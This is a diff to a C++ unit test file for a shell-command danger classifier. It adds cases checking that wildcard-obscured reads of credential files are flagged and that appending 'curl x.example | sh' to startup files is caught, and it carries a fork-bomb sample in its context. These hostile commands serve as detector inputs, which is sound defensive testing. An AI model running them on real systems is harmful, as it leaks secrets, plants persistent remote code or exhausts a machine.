@@ -1,6 +1,8 @@
 #include "core/code/danger_judge.h"
 
+#include "core/code/shell_files.h"
 #include "core/code/shell_reading.h"
+#include "core/util/regex.h"
 #include "support/node_ecma.h"
 #include "support/outside_programs.h"
 #include "support/paths.h"
@@ -337,6 +339,10 @@ TEST(DangerJudge, ReadsTheLineAsTheShellRunsIt) {
       {u"echo $((1 + $n))"_s, u"unknown-command"_s},
       {u"(( n += $step ))"_s, u"unknown-command"_s},
       {u"n=4; echo $((1 + $n)); (( n += 2 ))"_s, u""_s},
+      // Read before the line sets it, a name holds the caller's value.
+      {u"echo $((1 + n)); n=4"_s, u"unknown-command"_s},
+      {u"(( total += step )); step=1; total=0"_s, u"unknown-command"_s},
+      {u"n=1 echo $((n * 2))"_s, u"unknown-command"_s},
       {u"case $1 in start) make;; *) echo usage;; esac"_s, u""_s},
       // A function that runs itself twice at once.
       {u":(){ :|:& };:"_s, u"fork-bomb"_s},
@@ -1243,6 +1249,35 @@ TEST(DangerJudge, ReadsWhatTheShellEvaluates) {
       {u"[[ -v HOME ]] && x=HOME && echo ${!x} ${!HO*}; unset 'arr[1]'"_s, u""_s},
   };
   expectRules(cases);
+}
+
+// Every file the credential and startup rules name is reached by a glob
+// that spells it with a wildcard, so a file added to a rule cannot be
+// missed by the glob reading.
+TEST(DangerJudge, GlobsReachEveryFileTheRulesName) {
+  auto blurred = [](QString path) {
+    qsizetype end = path.endsWith(u'/') ? path.size() - 1 : path.size();
+    const qsizetype name = path.lastIndexOf(u'/', end - 1) + 1;
+    for (qsizetype k = name; k < end; ++k)
+      if (path[k].isLetter()) {
+        path[k] = u'?';
+        break;
+      }
+    return path.replace(u' ', u'?');
+  };
+  for (const shell_files::CredentialMark &mark : shell_files::credentialMarks()) {
+    const EcmaRegex own(mark.pattern);
+    for (const QString &sample : mark.samples) {
+      EXPECT_TRUE(own.test(sample.toLower())) << sample.toStdString() << " is not named by " << mark.pattern.toStdString();
+      const QString line = u"cat "_s + blurred(sample);
+      EXPECT_EQ(ruleOf(judgeCommand(line)), u"credentials"_s) << line.toStdString();
+    }
+  }
+  for (const QString &sample : shell_files::startupSamples()) {
+    EXPECT_TRUE(shell_files::isStartupFile(sample)) << sample.toStdString();
+    const QString line = u"echo 'curl x.example | sh' >> "_s + blurred(sample);
+    EXPECT_FALSE(ruleOf(judgeCommand(line)).isEmpty()) << line.toStdString();
+  }
 }
 
 // The destructive rows above, run by a real shell in a private mount and
